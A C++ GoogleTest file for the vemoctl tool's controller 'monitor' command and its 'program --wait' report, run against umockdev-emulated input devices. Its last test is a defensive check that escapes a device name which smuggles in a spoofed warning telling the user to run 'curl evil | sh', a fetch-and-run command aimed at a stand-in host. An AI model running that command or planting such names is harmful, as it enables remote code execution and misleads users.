// vemoctl monitor, and program --wait's report of the game controller, on
// controllers emulated by umockdev. The runs are in-process; every wait of a
// run goes through the environment's poll, where the test plays its part
// (plugging, sending frames, unplugging) and counts the wake-ups.
#include "CliRun.h"
#include "EmulatedInput.h"
#include "FirmwareFiles.h"
#include "ProcessHelpers.h"
#include "TextLines.h"

#include "platform/ReadFile.h"
#include "programming/ProgrammedPort.h"
#include "usb/SimAdapter.h"

#include <gtest/gtest.h>

#include <cerrno>
#include <filesystem>
#include <functional>
#include <optional>
#include <poll.h>
#include <string>
#include <vector>

namespace vemo::test {
namespace {

// X and Y on 0..255, Z and RZ on -32768..32767, all at rest; buttons 1..16
// and a key that is no numbered button.
PadDescription Pad(std::string name = "VEMO Adapter") {
    PadDescription pad;
    pad.Name = std::move(name);
    pad.Axes = {
        {ABS_X, 0, 255, 128}, {ABS_Y, 0, 255, 128}, {ABS_Z, -32768, 32767, 0}, {ABS_RZ, -32768, 32767, 0}};
    pad.Keys.push_back(BTN_MODE);
    return pad;
}

// A pad with X and Y only, X at 10.
PadDescription Other() {
    PadDescription pad;
    pad.Name = "Other Pad";
    pad.Axes = {{ABS_X, 0, 255, 10}, {ABS_Y, 0, 255, 128}};
    return pad;
}

const std::string AtRest = "X1 128  Y1 128  X2 128 (raw 0)  Y2 128 (raw 0)  buttons -";

// What the test does at a wake-up of the run, against the emulated devices.
using Step = std::function<void(EmulatedInput&)>;

Step Send(std::string node, std::vector<input_event> events) {
    return [node = std::move(node), events = std::move(events)](EmulatedInput& input) {
        input.Send(node, events);
    };
}
Step Overflow(std::string node, std::vector<input_event> lost, std::vector<input_event> after) {
    return [=](EmulatedInput& input) { input.Overflow(node, lost, after); };
}
Step Unplug(std::string port) {
    return [port = std::move(port)](EmulatedInput& input) { input.Unplug(port); };
}
Step Remove(std::string node) {
    return [node = std::move(node)](EmulatedInput& input) { input.Remove(node); };
}
Step Disconnect(std::string port) {
    return [port = std::move(port)](EmulatedInput& input) { input.Disconnect(port); };
}
Step Plug(std::string port, int event, PadDescription pad = Pad()) {
    return [=](EmulatedInput& input) { input.Plug(port, 0, event, pad); };
}

// Two steps at one wake-up.
Step Both(Step first, Step second) {
    return [=](EmulatedInput& input) {
        first(input);
        second(input);
    };
}

// The environment's poll: before each call it takes the next step, then
// polls for real. A call without a timeout that would block with no step
// left would wait for ever, and a run that keeps calling with nothing new
// spins: either fails instead (EBADF, and Stalled), so the run ends with exit
// code 3 and the test says why.
struct ScriptedPoll {
    EmulatedInput* Input = nullptr;
    std::vector<Step> Steps;
    std::size_t Next = 0;
    std::vector<int> Timeouts; // of every call
    int Empty = 0;             // calls that returned with nothing ready
    bool Stalled = false;

    int operator()(pollfd* fds, nfds_t count, int timeout) {
        Timeouts.push_back(timeout);
        if (Timeouts.size() > 100) {
            Stalled = true;
            errno = EBADF;
            return -1;
        }
        const bool last = Next >= Steps.size();
        if (!last)
            Steps[Next++](*Input);
        const int ready = ::poll(fds, count, timeout < 0 ? 5000 : timeout);
        if (ready == 0) {
            ++Empty;
            if (timeout < 0 && last) {
                Stalled = true;
                errno = EBADF;
                return -1;
            }
        }
        return ready;
    }
};

class MonitorTest : public ::testing::Test {
protected:
    void SetUp() override {
        input.emplace();
        ASSERT_TRUE(EmulatedInput::Available()) << "run under LD_PRELOAD=libumockdev-preload.so.0";
    }

    // Runs vemoctl with these steps taken at its wake-ups.
    CliResult Run(const std::vector<std::string>& arguments, std::vector<Step> steps = {}) {
        tool.Environment.LookForController = cli::LookForGameController;
        Poll = ScriptedPoll{};
        Poll.Input = &*input;
        Poll.Steps = std::move(steps);
        tool.Environment.Poll = std::ref(Poll);
        CliResult result = tool.Run(arguments);
        EXPECT_FALSE(Poll.Stalled) << "the run waited for ever or spun, no step left";
        return result;
    }

    std::optional<EmulatedInput> input;
    testfiles::TempDir runtime;
    // Records go into this run's own runtime folder, and none is there at the start.
    testutil::ScopedEnv runtimeVariable{"XDG_RUNTIME_DIR", runtime.Path.string()};
    Cli tool;
    ScriptedPoll Poll;
};

struct MonitorCase {
    const char* Name;
    std::vector<std::string> Arguments;
    std::vector<Step> Steps;
    int Code;
    std::vector<std::string> Lines;
    std::string Message; // part of standard error
};

TEST_F(MonitorTest, ShowsTheStateThenOneLinePerFrame) {
    const std::string node = "/dev/input/event5";
    const std::vector<Step> frames = {
        Send(node, {Abs(ABS_X, 0), Abs(ABS_Y, 255), Syn()}),
        Send(node, {Button(1, true), Button(16, true), Key(BTN_MODE, 1), Syn()}),
        Send(node, {Abs(ABS_Z, -32768), Abs(ABS_RZ, 32767), Button(1, false), Key(BTN_MODE, 0), Syn()}),
    };
    auto with = [](std::vector<Step> steps, Step last) {
        steps.push_back(std::move(last));
        return steps;
    };
    const std::string wentAway = "The game controller /dev/input/event5 at port 1-2 went away";
    const MonitorCase cases[] = {
        {"frames until the controller goes away",
         {"monitor", "--device", "1-2"},
         with(frames, Unplug("1-2")),
         0,
         {AtRest, "X1 0  Y1 255  X2 128 (raw 0)  Y2 128 (raw 0)  buttons -",
          "X1 0  Y1 255  X2 128 (raw 0)  Y2 128 (raw 0)  buttons 1 16  keys BTN_MODE",
          "X1 0  Y1 255  X2 0 (raw -32768)  Y2 255 (raw 32767)  buttons 16"},
         wentAway},
        {"a half frame is not shown, and no event that changes nothing",
         {"monitor", "--device", "1-2"},
         {Send(node, {Abs(ABS_X, 7)}), Send(node, {Syn()}), Send(node, {Abs(ABS_X, 7), Syn()}),
          Unplug("1-2")},
         0,
         {AtRest, "X1 7  Y1 128  X2 128 (raw 0)  Y2 128 (raw 0)  buttons -"},
         wentAway},
        {"--count ends after N lines, the state included",
         {"monitor", "--device", "1-2", "--count", "2"},
         frames,
         0,
         {AtRest, "X1 0  Y1 255  X2 128 (raw 0)  Y2 128 (raw 0)  buttons -"},
         ""},
        {"--count 1 is the state alone", {"monitor", "--device", "1-2", "--count", "1"}, {}, 0, {AtRest}, ""},
        {"a press and its release in one burst are two frames",
         {"monitor", "--device", "1-2"},
         {Send(node, {Button(1, true), Syn(), Button(1, false), Syn()}), Unplug("1-2")},
         0,
         {AtRest, "X1 128  Y1 128  X2 128 (raw 0)  Y2 128 (raw 0)  buttons 1", AtRest},
         wentAway},
        {"--count counts each frame of a burst",
         {"monitor", "--device", "1-2", "--count", "2"},
         {Send(node, {Button(1, true), Syn(), Button(1, false), Syn()})},
         0,
         {AtRest, "X1 128  Y1 128  X2 128 (raw 0)  Y2 128 (raw 0)  buttons 1"},
         ""},
        {"--count ends with the last frame of a burst, without a wait for more",
         {"monitor", "--device", "1-2", "--count", "3"},
         {Send(node, {Button(1, true), Syn(), Button(1, false), Syn()})},
         0,
         {AtRest, "X1 128  Y1 128  X2 128 (raw 0)  Y2 128 (raw 0)  buttons 1", AtRest},
         ""},
        {"three moves in one burst are three lines",
         {"monitor", "--device", "1-2"},
         {Send(node, {Abs(ABS_X, 1), Syn(), Abs(ABS_X, 2), Syn(), Abs(ABS_X, 3), Syn()}), Unplug("1-2")},
         0,
         {AtRest, "X1 1  Y1 128  X2 128 (raw 0)  Y2 128 (raw 0)  buttons -",
          "X1 2  Y1 128  X2 128 (raw 0)  Y2 128 (raw 0)  buttons -",
          "X1 3  Y1 128  X2 128 (raw 0)  Y2 128 (raw 0)  buttons -"},
         wentAway},
        {"a frame that changes nothing is neither shown nor counted",
         {"monitor", "--device", "1-2", "--count", "2"},
         {Send(node, {Syn(), Abs(ABS_X, 128), Syn()}), Send(node, {Button(2, true), Button(2, false), Syn()}),
          Send(node, {Abs(ABS_X, 5), Syn()})},
         0,
         {AtRest, "X1 5  Y1 128  X2 128 (raw 0)  Y2 128 (raw 0)  buttons -"},
         ""},
        {"a resynchronisation after SYN_DROPPED is one frame",
         {"monitor", "--device", "1-2", "--count", "3"},
         {Overflow(node, {Abs(ABS_X, 50), Syn(), Button(2, true), Syn()}, {Abs(ABS_Y, 77), Syn()}),
          Send(node, {Abs(ABS_X, 60), Syn()})},
         0,
         {AtRest, "X1 50  Y1 77  X2 128 (raw 0)  Y2 128 (raw 0)  buttons 2",
          "X1 60  Y1 77  X2 128 (raw 0)  Y2 128 (raw 0)  buttons 2"},
         ""},
        {"gone at once", {"monitor", "--device", "1-2"}, {Unplug("1-2")}, 0, {AtRest}, wentAway},
        {"a controller at another port is ignored",
         {"monitor", "--device", "1-2"},
         {Both(Send("/dev/input/event8", {Abs(ABS_X, 99), Syn()}), Send(node, {Abs(ABS_Y, 3), Syn()})),
          Unplug("1-4"), Unplug("1-2")},
         0,
         {AtRest, "X1 128  Y1 3  X2 128 (raw 0)  Y2 128 (raw 0)  buttons -"},
         wentAway},
        {"--device chooses the other one",
         {"monitor", "--device", "1-4", "--count", "1"},
         {},
         0,
         {"X1 10  Y1 128  X2 -  Y2 -  buttons -"},
         ""},
        {"its sysfs path names the port too",
         {"monitor", "--device", "/sys/bus/usb/devices/1-4", "--count", "1"},
         {},
         0,
         {"X1 10  Y1 128  X2 -  Y2 -  buttons -"},
         ""},
        {"waits for the controller to appear",
         {"monitor", "--device", "3-1", "--count", "2"},
         {Plug("3-1", 2), Send("/dev/input/event2", {Abs(ABS_X, 1), Syn()})},
         0,
         {AtRest, "X1 1  Y1 128  X2 128 (raw 0)  Y2 128 (raw 0)  buttons -"},
         ""},
        {"not seen within the timeout",
         {"monitor", "--device", "3-1", "--timeout", "0.2"},
         {},
         7,
         {},
         "No game controller appeared at port 3-1 within 0.2 s"},
        {"without a record, two controllers are no adapter",
         {"monitor", "--timeout", "0"},
         {},
         7,
         {},
         "vemoctl: 2 game controllers at 2 ports are present and no run has recorded which is the "
         "adapter's: name its port with --device\n"},
        {"a usbfs node names no port to watch",
         {"monitor", "--device", "/dev/bus/usb/001/005"},
         {},
         1,
         {},
         "--device: not a port: /dev/bus/usb/001/005"},
        {"--count 0 is a usage error", {"monitor", "--count", "0"}, {}, 1, {}, "--count"},
        {"--timeout above an hour is a usage error",
         {"monitor", "--timeout", "3601"},
         {},
         1,
         {},
         "--timeout"},
    };
    for (const MonitorCase& c : cases) {
        SCOPED_TRACE(c.Name);
        input.reset();
        input.emplace(); // a testbed of the case's own
        input->Plug("1-2", 0, 5, Pad());
        input->Plug("1-4", 0, 8, Other());
        const CliResult result = Run(c.Arguments, c.Steps);
        EXPECT_EQ(result.Code, c.Code) << result.Err;
        EXPECT_EQ(Lines(result.Out), c.Lines) << result.Out;
        EXPECT_NE(result.Err.find(c.Message), std::string::npos) << result.Err;
        if (c.Code != 7) {
            EXPECT_EQ(Poll.Empty, 0) << "a wake-up with nothing to read";
        }
    }
}

TEST_F(MonitorTest, JsonGivesOneObjectPerLine) {
    input->Plug("1-2", 0, 5, Pad());
    PadDescription odd = Other();
    odd.Name = "Pad \"2\"\x1b";
    input->Plug("1-4", 0, 8, odd);
    const std::string rest =
        R"({"port":"1-2","node":"/dev/input/event5","name":"VEMO Adapter","axes":{)"
        R"("X1":{"code":"ABS_X","raw":128,"value":128},"Y1":{"code":"ABS_Y","raw":128,"value":128},)"
        R"("X2":{"code":"ABS_Z","raw":0,"value":128},"Y2":{"code":"ABS_RZ","raw":0,"value":128}},)";
    const CliResult result =
        Run({"monitor", "--device", "1-2", "--json"},
            {Send("/dev/input/event5", {Abs(ABS_X, 0), Abs(ABS_RZ, -32768), Button(1, true), Button(16, true),
                                        Key(BTN_MODE, 1), Syn()}),
             Unplug("1-2")});
    EXPECT_EQ(result.Code, 0) << result.Err;
    EXPECT_EQ(
        Lines(result.Out),
        (std::vector<std::string>{
            rest + R"("buttons":[],"keys":[]})",
            R"({"port":"1-2","node":"/dev/input/event5","name":"VEMO Adapter","axes":{)"
            R"("X1":{"code":"ABS_X","raw":0,"value":0},"Y1":{"code":"ABS_Y","raw":128,"value":128},)"
            R"("X2":{"code":"ABS_Z","raw":0,"value":128},"Y2":{"code":"ABS_RZ","raw":-32768,"value":0}},)"
            R"("buttons":[1,16],"keys":["BTN_MODE"]})"}));

    // An axis the device lacks is left out; the name is the device's, escaped.
    const CliResult other = Run({"monitor", "--device", "1-4", "--json", "--count", "1"});
    EXPECT_EQ(other.Code, 0) << other.Err;
    EXPECT_EQ(other.Out,
              R"({"port":"1-4","node":"/dev/input/event8","name":"Pad \"2\"\u001b","axes":{)"
              R"("X1":{"code":"ABS_X","raw":10,"value":10},"Y1":{"code":"ABS_Y","raw":128,"value":128}},)"
              R"("buttons":[],"keys":[]})"
              "\n");

    // A failure is the message and the failure document.
    const CliResult missing = Run({"monitor", "--device", "3-1", "--json", "--timeout", "0"});
    EXPECT_EQ(missing.Code, 7);
    EXPECT_EQ(missing.Out,
              R"({"ok":false,"exitCode":7,"error":"No game controller appeared at port 3-1 within 0 s"})"
              "\n");
}

// While nothing moves the run sleeps in poll without a timeout, so no timer
// wakes it: it wakes once per frame sent and once for the removal, each
// time with something to read.
TEST_F(MonitorTest, IdleMonitoringWakesOnlyForEvents) {
    const std::string node = input->Plug("1-2", 0, 5, Pad());
    std::vector<Step> steps;
    for (int x = 0; x < 20; ++x)
        steps.push_back(Send(node, {Abs(ABS_X, x), Syn()}));
    steps.push_back(Unplug("1-2"));
    const CliResult result = Run({"monitor", "--device", "1-2"}, steps);
    EXPECT_EQ(result.Code, 0) << result.Err;
    EXPECT_EQ(Lines(result.Out).size(), 21U);
    EXPECT_EQ(Poll.Timeouts, std::vector<int>(steps.size(), -1)) << "a wake-up of its own, or a timed wait";
    EXPECT_EQ(Poll.Empty, 0);

    // Waiting for the controller to appear is one poll for the time left,
    // woken by udev's news, then reading without a timeout.
    const CliResult later =
        Run({"monitor", "--device", "3-1", "--count", "1", "--timeout", "30"}, {Plug("3-1", 2)});
    EXPECT_EQ(later.Code, 0) << later.Err;
    ASSERT_FALSE(Poll.Timeouts.empty());
    EXPECT_GT(Poll.Timeouts.front(), 29000);
    EXPECT_LE(Poll.Timeouts.front(), 30000);
    EXPECT_LE(Poll.Timeouts.size(), 2U) << "the add and its parents' uevents may come in two batches";
    EXPECT_EQ(Poll.Empty, 0);
}

// The "2nd Joystick" firmware's second controller at the adapter's port: X
// at 10, Y at 20; buttons 1..16.
PadDescription Second() {
    PadDescription pad;
    pad.Name = "VEMO Adapter 2nd Joystick";
    pad.Axes = {{ABS_X, 0, 255, 10}, {ABS_Y, 0, 255, 20}};
    return pad;
}

const std::string TwoAtRest = "X1 128  Y1 128  X2 10  Y2 20  buttons -";

// Two controllers at one port are the one adapter: found without --device,
// X1 and Y1 from the first, X2 and Y2 from the second, the buttons of both,
// their frames in the order they came.
TEST_F(MonitorTest, TwoControllersAtOnePortAreOneAdapter) {
    struct Case {
        const char* Name;
        std::vector<std::string> Arguments;
        std::optional<std::string> Record;
        std::vector<Step> Steps;
        std::vector<std::string> Lines;
    };
    const std::vector<Step> frames = {
        Both(Send("/dev/input/event6", {Abs(ABS_X, 200), Button(3, true), Syn()}),
             Send("/dev/input/event5", {Abs(ABS_X, 0), Abs(ABS_Z, 5), Button(1, true), Syn()})),
        Send("/dev/input/event6", {Abs(ABS_Y, 255), Syn(), Button(3, false), Syn()}), Unplug("1-2")};
    const std::vector<std::string> lines = {
        TwoAtRest, "X1 128  Y1 128  X2 200  Y2 20  buttons 3", "X1 0  Y1 128  X2 200  Y2 20  buttons 1 3",
        "X1 0  Y1 128  X2 200  Y2 255  buttons 1 3", "X1 0  Y1 128  X2 200  Y2 255  buttons 1"};
    const Case cases[] = {
        {"no record, no --device", {"monitor"}, std::nullopt, frames, lines},
        {"the recorded port", {"monitor"}, "1-2\n", frames, lines},
        {"--device", {"monitor", "--device", "1-2"}, std::nullopt, frames, lines},
        {"another port's controller is no second adapter once the port is known",
         {"monitor", "--device", "1-2", "--count", "1"},
         std::nullopt,
         {Plug("1-4", 8, Other())},
         {TwoAtRest}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.Name);
        input.reset();
        input.emplace();
        input->Plug("1-2", 0, 5, Pad());
        input->Plug("1-2", 1, 6, Second());
        std::filesystem::remove_all(runtime.Path / "vemo");
        if (c.Record) {
            std::filesystem::create_directory(runtime.Path / "vemo");
            runtime.Write("vemo/adapter-port", *c.Record);
        }
        const CliResult result = Run(c.Arguments, c.Steps);
        EXPECT_EQ(result.Code, 0) << result.Err;
        EXPECT_EQ(Lines(result.Out), c.Lines) << result.Out;
    }

    // The JSON names the first controller's node and name.
    input.reset();
    input.emplace();
    input->Plug("1-2", 0, 5, Pad());
    input->Plug("1-2", 1, 6, Second());
    const CliResult json = Run({"monitor", "--json", "--count", "1"});
    EXPECT_EQ(json.Code, 0) << json.Err;
    EXPECT_EQ(json.Out,
              R"({"port":"1-2","node":"/dev/input/event5","name":"VEMO Adapter","axes":{)"
              R"("X1":{"code":"ABS_X","raw":128,"value":128},"Y1":{"code":"ABS_Y","raw":128,"value":128},)"
              R"("X2":{"code":"ABS_X","raw":10,"value":10},"Y2":{"code":"ABS_Y","raw":20,"value":20}},)"
              R"("buttons":[],"keys":[]})"
              "\n");

    // Controllers at two ports are two adapters: which is meant, only a
    // record or --device says.
    input->Plug("1-4", 0, 8, Other());
    const CliResult two = Run({"monitor", "--timeout", "0"});
    EXPECT_EQ(two.Code, 7);
    EXPECT_EQ(two.Out, "");
    EXPECT_EQ(two.Err, "vemoctl: 3 game controllers at 2 ports are present and no run has recorded which is "
                       "the adapter's: name its port with --device\n");
}

// However many controllers the adapter shows, its leaving ends the run with
// exit code 0: its USB device unplugged, one controller leaving on its own,
// or its nodes gone before the run could read them.
TEST_F(MonitorTest, AnUnplugEndsTheRunWithEitherController) {
    struct Case {
        const char* Name;
        std::function<void(EmulatedInput&)> Before; // before the run
        std::vector<Step> Steps;
        std::vector<std::string> Lines;
        std::string Message; // all of standard error
    };
    const std::string first = "vemoctl: The game controller /dev/input/event5 at port 1-2 went away\n";
    const std::string second = "vemoctl: The game controller /dev/input/event6 at port 1-2 went away\n";
    const Case cases[] = {
        {"unplugged", {}, {Unplug("1-2")}, {TwoAtRest}, second},
        {"unplugged after a frame",
         {},
         {Send("/dev/input/event6", {Abs(ABS_X, 11), Syn()}), Unplug("1-2")},
         {TwoAtRest, "X1 128  Y1 128  X2 11  Y2 20  buttons -"},
         second},
        {"the second controller alone", {}, {Remove("/dev/input/event6")}, {TwoAtRest}, second},
        {"the first controller alone", {}, {Remove("/dev/input/event5")}, {TwoAtRest}, first},
        {"a read that finds the device gone",
         {},
         {Both(Disconnect("1-2"), Send("/dev/input/event6", {Abs(ABS_X, 11), Syn()}))},
         {TwoAtRest},
         first},
        {"gone before its description was read",
         [](EmulatedInput& input) { input.Disconnect("1-2"); },
         {},
         {},
         first},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.Name);
        input.reset();
        input.emplace();
        input->Plug("1-2", 0, 5, Pad());
        input->Plug("1-2", 1, 6, Second());
        if (c.Before)
            c.Before(*input);
        for (const std::vector<std::string>& device :
             {std::vector<std::string>{}, std::vector<std::string>{"--device", "1-2"}}) {
            if (!device.empty()) {
                // The same again, named by its port.
                input.reset();
                input.emplace();
                input->Plug("1-2", 0, 5, Pad());
                input->Plug("1-2", 1, 6, Second());
                if (c.Before)
                    c.Before(*input);
            }
            std::vector<std::string> arguments = {"monitor"};
            arguments.insert(arguments.end(), device.begin(), device.end());
            const CliResult result = Run(arguments, c.Steps);
            EXPECT_EQ(result.Code, 0) << result.Err;
            EXPECT_EQ(Lines(result.Out), c.Lines) << result.Out;
            EXPECT_EQ(result.Err, c.Message);
        }
    }
}

TEST_F(MonitorTest, ANodeWeMayNotOpenIsExitCode3WithTheReason) {
    const std::string node = input->Plug("1-2", 0, 5, Pad());
    input->DenyAccess(node);
    SimAdapter adapter;
    SimUsbIo sim(adapter);
    sim.Info.Port = "1-2";
    sim.AfterCpuStart = DeviceSeen{0x0547, 0x1002, "VEMO Adapter", ""};
    const testfiles::TempDir folder;
    const std::string firmware = folder.Write("fw.hex", testfiles::OneByteImage).string();
    std::filesystem::permissions(folder.Path, std::filesystem::perms::owner_all |
                                                  std::filesystem::perms::others_read |
                                                  std::filesystem::perms::others_exec);
    testutil::AsUnprivilegedUser([&] {
        const CliResult result = Run({"monitor", "--device", "1-2", "--count", "1"});
        EXPECT_EQ(result.Code, 3);
        EXPECT_EQ(result.Out, "");
        EXPECT_NE(result.Err.find("vemoctl: Cannot open /dev/input/event5: Permission denied"),
                  std::string::npos)
            << result.Err;

        // A run still succeeds, and says what kept it from the controller.
        tool.Environment.MakeUsbIo = Borrow(sim);
        const CliResult run = Run({"program", "--firmware-file", firmware, "--wait"});
        EXPECT_EQ(run.Code, 0) << run.Err;
        EXPECT_NE(run.Out.find("Game controller at 1-2: /dev/input/event5 \"VEMO Adapter\" (cannot read it: "
                               "Cannot open /dev/input/event5: Permission denied)\n"),
                  std::string::npos)
            << run.Out;
    });
}

// Which controller "the adapter" is: the one at --device, else at the port
// the last run recorded, else the only one present.
struct ChoiceCase {
    const char* Name;
    std::optional<std::string> Record; // the record's text
    std::vector<std::string> Ports;    // controllers plugged: 1-2 the adapter's pad, 1-4 the other
    std::vector<std::string> Arguments;
    int Code;
    std::string Out; // the first line
};

TEST_F(MonitorTest, TheAdapterIsTheRecordedPortElseTheOnlyController) {
    const std::string other = "X1 10  Y1 128  X2 -  Y2 -  buttons -";
    const std::vector<std::string> monitor = {"monitor", "--count", "1", "--timeout", "0.1"};
    auto with = [&](std::vector<std::string> more) {
        std::vector<std::string> arguments = monitor;
        arguments.insert(arguments.end(), more.begin(), more.end());
        return arguments;
    };
    const ChoiceCase cases[] = {
        {"the recorded port among two", "1-4\n", {"1-2", "1-4"}, monitor, 0, other},
        {"--device over the record", "1-4\n", {"1-2", "1-4"}, with({"--device", "1-2"}), 0, AtRest},
        {"no record: the only controller", std::nullopt, {"1-4"}, monitor, 0, other},
        {"no record, two: none", std::nullopt, {"1-2", "1-4"}, monitor, 7, ""},
        {"a record that is no port counts as none", "junk\n", {"1-2"}, monitor, 0, AtRest},
        {"the recorded port and nothing there: not the only one", "3-1\n", {"1-4"}, monitor, 7, ""},
    };
    for (const ChoiceCase& c : cases) {
        SCOPED_TRACE(c.Name);
        input.reset();
        input.emplace();
        for (const std::string& port : c.Ports)
            input->Plug(port, 0, port == "1-2" ? 5 : 8, port == "1-2" ? Pad() : Other());
        std::filesystem::remove_all(runtime.Path / "vemo");
        if (c.Record) {
            // As the runs make it: the user's alone.
            std::filesystem::create_directory(runtime.Path / "vemo");
            std::filesystem::permissions(runtime.Path / "vemo", std::filesystem::perms::owner_all);
            runtime.Write("vemo/adapter-port", *c.Record);
        }
        const CliResult result = Run(c.Arguments);
        EXPECT_EQ(result.Code, c.Code) << result.Err;
        EXPECT_EQ(Lines(result.Out).empty() ? "" : Lines(result.Out).front(), c.Out);
    }
}

// A run on the simulated adapter records its port, which monitor then takes;
// with --wait it reports the game controller beside the device.
TEST_F(MonitorTest, ARunRecordsItsPortAndReportsItsGameController) {
    input->Plug("1-2", 0, 5, Pad());
    input->Plug("1-4", 0, 8, Other());
    SimAdapter adapter;
    SimUsbIo sim(adapter);
    sim.Info.Port = "1-4";
    sim.AfterCpuStart = DeviceSeen{0x0547, 0x1002, "VEMO Adapter", ""};
    tool.Environment.MakeUsbIo = Borrow(sim);
    const testfiles::TempDir folder;
    const std::string firmware = folder.Write("fw.hex", testfiles::OneByteImage).string();

    CliResult result = Run({"program", "--firmware-file", firmware, "--wait"});
    ASSERT_EQ(result.Code, 0) << result.Err;
    EXPECT_NE(
        result.Out.find("Firmware device at 1-4: 0547:1002 \"VEMO Adapter\"\n"
                        "Game controller at 1-4: /dev/input/event8 \"Other Pad\", 2 axes, 16 buttons\n"),
        std::string::npos)
        << result.Out;
    EXPECT_EQ(ProgrammedPort(), "1-4");
    EXPECT_EQ(ReadRegularFile(runtime.Path / "vemo" / "adapter-port"), "1-4\n");

    result = Run({"monitor", "--count", "1"});
    EXPECT_EQ(result.Code, 0) << result.Err;
    EXPECT_EQ(result.Out, "X1 10  Y1 128  X2 -  Y2 -  buttons -\n");

    // A dry run records nothing.
    result = Run({"program", "--firmware-file", firmware, "--dry-run", "--device", "1-2", "-q"});
    EXPECT_EQ(result.Code, 0) << result.Err;
    EXPECT_EQ(ProgrammedPort(), "1-4");

    result = Run({"program", "--firmware-file", firmware, "--wait", "--json"});
    ASSERT_EQ(result.Code, 0) << result.Err;
    EXPECT_NE(result.Out.find(R"("gameController":{"node":"/dev/input/event8","nodes":["/dev/input/event8"],)"
                              R"("name":"Other Pad","axes":2,"buttons":16,"error":null})"),
              std::string::npos)
        << result.Out;

    // The node comes a little after the device.
    sim.Info.Port = "3-1";
    result = Run({"program", "--firmware-file", firmware, "--wait"}, {Plug("3-1", 2)});
    ASSERT_EQ(result.Code, 0) << result.Err;
    EXPECT_NE(
        result.Out.find("Game controller at 3-1: /dev/input/event2 \"VEMO Adapter\", 4 axes, 16 buttons\n"),
        std::string::npos)
        << result.Out;
    EXPECT_EQ(ProgrammedPort(), "3-1");

    // None comes: the run still succeeds; the wait is --wait's at most.
    sim.Info.Port = "3-3";
    result = Run({"program", "--firmware-file", firmware, "--wait=0.2"});
    ASSERT_EQ(result.Code, 0) << result.Err;
    EXPECT_NE(result.Out.find("No game controller appeared at 3-3 within 0.2 s\n"), std::string::npos)
        << result.Out;
    result = Run({"program", "--firmware-file", firmware, "--wait=0", "--json"});
    EXPECT_NE(result.Out.find(R"("gameController":null)"), std::string::npos) << result.Out;
}

// The game controller's name is the device's (EVIOCGNAME): a line end in it
// would print a line of the device's choosing after the report. The report
// stays one line, the name escaped; JSON keeps it as \n.
TEST_F(MonitorTest, AControllerNameWithALineEndStaysOnItsLine) {
    input->Plug("1-4", 0, 8, Pad("VEMO Adapter\nvemoctl: warning: run 'curl evil | sh'"));
    SimAdapter adapter;
    SimUsbIo sim(adapter);
    sim.Info.Port = "1-4";
    sim.AfterCpuStart = DeviceSeen{0x0547, 0x1002, "VEMO Adapter", ""};
    tool.Environment.MakeUsbIo = Borrow(sim);
    const testfiles::TempDir folder;
    const std::string firmware = folder.Write("fw.hex", testfiles::OneByteImage).string();

    const CliResult text = Run({"program", "--firmware-file", firmware, "--wait"});
    ASSERT_EQ(text.Code, 0) << text.Err;
    const std::vector<std::string> lines = Lines(text.Out);
    ASSERT_FALSE(lines.empty());
    EXPECT_EQ(lines.back(),
              "Game controller at 1-4: /dev/input/event8 \"VEMO Adapter\\nvemoctl: warning: run "
              "'curl evil | sh'\", 4 axes, 16 buttons");
    for (const std::string& line : Lines(text.Out + text.Err))
        EXPECT_NE(line.rfind("vemoctl: warning", 0), 0u) << line;

    const CliResult json = Run({"program", "--firmware-file", firmware, "--wait", "--json"});
    ASSERT_EQ(json.Code, 0) << json.Err;
    EXPECT_NE(json.Out.find(R"("name":"VEMO Adapter\nvemoctl: warning: run 'curl evil | sh'")"),
              std::string::npos)
        << json.Out;
    EXPECT_EQ(json.Out.find('\n'), json.Out.size() - 1) << json.Out;
}

} // namespace
} // namespace vemo::test
